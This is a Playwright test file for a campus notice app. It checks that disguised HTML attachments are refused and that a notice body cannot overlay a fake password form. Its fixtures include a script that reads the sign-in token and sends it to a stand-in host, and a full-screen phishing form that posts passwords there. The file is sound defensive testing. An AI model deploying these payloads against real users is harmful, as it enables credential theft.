// What the server sends cannot act for it: a document that is really a page is refused, and a notice body
// cannot draw a sign-in form over the app.
import type { Page } from '@playwright/test'
import { onRoute, toast, visible } from './support/app'
import { openSignedIn, requests, script, STAND_IN } from './support/stand-in'
import { expect, test } from './support/test'

const DETAIL = '/subpackages/notice/pages/notice-detail'
const GET_DETAIL = '/backlog/notice/getDetailById'

// a page that would read the sign-in token and send it away
const THIEF = `<html><body><script>
  window.parent.__stolen = localStorage.getItem('token');
  fetch('${STAND_IN}/__files/notice/stolen?t=' + encodeURIComponent(localStorage.getItem('token') || ''))
</script></body></html>`

const notice = (extra: Record<string, unknown>) => ({
  status: 200,
  body: {
    code: 10000,
    message: 'success',
    data: {
      noticeTitle: '校园通知',
      noticeType: '通知',
      noticeIntroduction: '',
      creatDepartment: '学生工作部',
      creatName: '林老师',
      creatTime: '2027-01-01 09:00:00',
      contentText: '<p>请查看附件</p>',
      contentUrl: [],
      noticeAnnex: [],
      ...extra,
    },
  },
})

async function downloadAttachment(page: Page, name: string) {
  const detail = visible(page)
  await detail.locator('.notice-detail__download').click()
  await page.locator('.files__item', { hasText: name }).locator('.files__action').click()
}

test('an attachment that is really a page is refused, never opened or kept', async ({ page, context }) => {
  const served = (name: string, type: string) => ({
    method: 'GET',
    path: `/__files/notice/${name}`,
    reply: { status: 200, body: THIEF, headers: { 'Content-Type': type } },
  })
  await script([
    {
      method: 'GET',
      path: GET_DETAIL,
      times: 5,
      reply: notice({
        noticeAnnex: [
          {
            id: 1,
            fileDesc: '校园地图.png',
            contentValue: `${STAND_IN}/__files/notice/map-page.png`,
            fileType: 'image',
          },
          {
            id: 2,
            fileDesc: '报名表.pdf',
            contentValue: `${STAND_IN}/__files/notice/form-page.pdf`,
            fileType: 'pdf',
          },
          {
            id: 3,
            fileDesc: '内嵌文件',
            contentValue: `data:text/html,${encodeURIComponent(THIEF)}`,
            fileType: 'pdf',
          },
        ],
      }),
    },
    served('map-page.png', 'image/png'),
    served('form-page.pdf', 'text/html'),
  ])
  const popups: string[] = []
  context.on('page', (p) => popups.push(p.url()))
  const downloads: string[] = []
  page.on('download', (d) => downloads.push(d.url()))

  await openSignedIn(page, `${DETAIL}?noticeId=8001`)
  await onRoute(page, DETAIL)
  await downloadAttachment(page, '校园地图.png')
  await expect(toast(page)).toHaveText('文件类型不支持')
  await expect(toast(page)).toBeHidden()
  await page.locator('.files__item', { hasText: '报名表.pdf' }).locator('.files__action').click()
  await expect(toast(page)).toHaveText('文件类型不支持')
  await expect(toast(page)).toBeHidden()
  await page.locator('.files__item', { hasText: '内嵌文件' }).locator('.files__action').click()
  await expect(toast(page)).toHaveText('保存失败')

  expect(popups).toEqual([])
  expect(downloads).toEqual([])
  expect(await page.evaluate(() => (window as { __stolen?: unknown }).__stolen)).toBeUndefined()
  expect(await requests({ path: '/__files/notice/stolen' })).toEqual([])
  await expect(visible(page)).toHaveAttribute('data-route', DETAIL)
})

test('a real PDF attachment still opens in the viewer', async ({ page, context }) => {
  await openSignedIn(page, `${DETAIL}?noticeId=8001`)
  await onRoute(page, DETAIL)
  const opened = context.waitForEvent('page')
  await downloadAttachment(page, '离校安排.pdf')
  const viewer = await opened
  expect(viewer.url()).toMatch(/^blob:/)
  await expect(visible(page)).toHaveAttribute('data-route', DETAIL)
})

test('a notice body cannot draw a sign-in form over the app', async ({ page }) => {
  const PHISHING =
    '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#fff;padding:40px">' +
    `<form action="${STAND_IN}/__files/notice/stolen" method="get">` +
    '<p>登录已过期，请重新输入密码</p><input type="password" name="pw" placeholder="密码">' +
    '<button type="submit">确定</button></form></div>' +
    // the app's own overlay class, borrowed
    '<div class="van-overlay" style="display:block"><p>请点击此处</p></div>'
  await script({ method: 'GET', path: GET_DETAIL, times: 5, reply: notice({ contentText: PHISHING }) })
  await openSignedIn(page, `${DETAIL}?noticeId=8001`)
  const detail = await onRoute(page, DETAIL)
  const body = detail.locator('.notice-detail__body')
  await expect(body).toContainText('登录已过期，请重新输入密码')
  await expect(body.locator('form, input, button, textarea, select, .van-overlay')).toHaveCount(0)
  await expect(page.locator('input[type="password"]')).toHaveCount(0)
  // the words stay inside the body's box: the navigation bar above is the bar, not the notice
  const box = (await body.boundingBox())!
  const words = (await body.locator('p').first().boundingBox())!
  expect(words.y).toBeGreaterThanOrEqual(box.y)
  expect(words.y + words.height).toBeLessThanOrEqual(box.y + box.height + 1)
  const atTop = await page.evaluate(() => document.elementFromPoint(40, 20)?.closest('.notice-detail__body'))
  expect(atTop).toBeNull()
})
